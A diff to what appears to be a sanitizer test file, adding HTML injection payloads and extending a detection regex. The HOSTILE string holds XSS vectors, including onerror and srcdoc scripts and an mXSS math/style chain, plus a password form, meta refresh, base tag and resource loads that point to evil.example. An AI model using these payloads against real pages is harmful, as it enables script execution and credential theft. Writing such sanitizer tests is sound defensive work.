@@ -23,9 +23,11 @@ const HOSTILE =
   '<a href="data:text/html,&lt;script&gt;opener.__ran = 8&lt;/script&gt;">link</a>' +
   '<iframe srcdoc="<script>parent.__ran = 6</script>"></iframe>' +
   '<form action="https://evil.example"><input name="password"></form>' +
+  '<meta http-equiv="refresh" content="0;url=https://evil.example"><base href="https://evil.example/">' +
+  '<link rel="stylesheet" href="https://evil.example/x.css"><object data="https://evil.example/x.swf"></object>' +
   '<math><mtext><table><mglyph><style><img src=x onerror="window.__ran = 7">'
 
-const ACTIVE = /onerror|onload|<script|javascript:|<iframe|srcdoc|<form|<input|<style/i
+const ACTIVE = /onerror|onload|<script|javascript:|<iframe|srcdoc|<form|<input|<style|<meta|<base|<link|<object|evil\.example/i
 
 async function mountPage(page: Component, path: string, script: (h: ReturnType<typeof harness>) => void) {
   const h = harness()
